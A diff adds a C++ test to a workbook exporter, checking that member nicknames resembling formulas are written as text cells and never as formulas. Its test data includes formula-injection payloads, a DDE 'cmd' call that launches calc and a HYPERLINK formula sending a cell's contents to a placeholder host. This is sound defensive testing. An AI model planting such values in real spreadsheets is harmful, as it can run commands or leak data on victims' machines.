@@ -166,3 +166,60 @@ TEST(DetailsWorkbook, SaysWhyItCouldNotBeWritten) {
     EXPECT_EQ(readBytes(inTheWay / "keep.txt"), "kept");
     EXPECT_EQ(namesIn(folder.path()), std::vector<std::string>{"a.xlsx"});
 }
+
+// Members choose their own cards; a workbook keeps them as text cells, so that no spreadsheet
+// runs one as a formula.
+TEST(DetailsWorkbook, CardsThatLookLikeFormulasAreStringCells) {
+    const std::vector<std::string> cards = {"=1+1",
+                                            "@SUM(1,2)",
+                                            "+1+1",
+                                            "-1+1",
+                                            "=HYPERLINK(\"http://x\"&A1,\"点我\")",
+                                            "=cmd|' /C calc'!A0"};
+    std::vector<std::vector<std::string>> rows;
+    for (std::size_t i = 0; i < cards.size(); ++i) {
+        rows.push_back({cards[i], cards[cards.size() - 1 - i], std::to_string(10001 + i)});
+    }
+    TempFolder folder;
+    const fs::path path = folder.path() / "a.xlsx";
+    ASSERT_EQ(writeDetailsWorkbook(path, detailsOf({"昵称", "群名片", "QQ号"}, rows)), "");
+
+    const auto book = readWorkbook(path);
+    ASSERT_TRUE(book);
+    for (std::size_t r = 0; r < rows.size(); ++r) {
+        for (std::size_t c = 0; c < 2; ++c) {
+            SCOPED_TRACE(rows[r][c]);
+            EXPECT_TRUE(book->at(r + 1, c).isText);  // t="s" or t="inlineStr"
+            EXPECT_EQ(book->at(r + 1, c).text, rows[r][c]);
+        }
+    }
+    // Nor does any sheet of the workbook hold a formula made of a card.
+    unzFile zip = unzOpen64(path.c_str());
+    ASSERT_TRUE(zip);
+    int sheets = 0;
+    for (int n = 1;; ++n) {
+        const std::string name = "xl/worksheets/sheet" + std::to_string(n) + ".xml";
+        const auto xml = workbook_reader::part(zip, name.c_str());
+        if (!xml) {
+            break;
+        }
+        ++sheets;
+        tinyxml2::XMLDocument sheet;
+        ASSERT_EQ(sheet.Parse(xml->c_str()), tinyxml2::XML_SUCCESS) << name;
+        const auto* data = sheet.RootElement()->FirstChildElement("sheetData");
+        for (const auto* row = data ? data->FirstChildElement("row") : nullptr; row;
+             row = row->NextSiblingElement("row")) {
+            for (const auto* cell = row->FirstChildElement("c"); cell;
+                 cell = cell->NextSiblingElement("c")) {
+                const auto* formula = cell->FirstChildElement("f");
+                const std::string text = formula && formula->GetText() ? formula->GetText() : "";
+                for (const std::string& card : cards) {
+                    EXPECT_FALSE(formula && text.find(card.substr(1)) != std::string::npos)
+                        << name << " " << cell->Attribute("r") << ": " << text;
+                }
+            }
+        }
+    }
+    unzClose(zip);
+    EXPECT_GE(sheets, 1);
+}
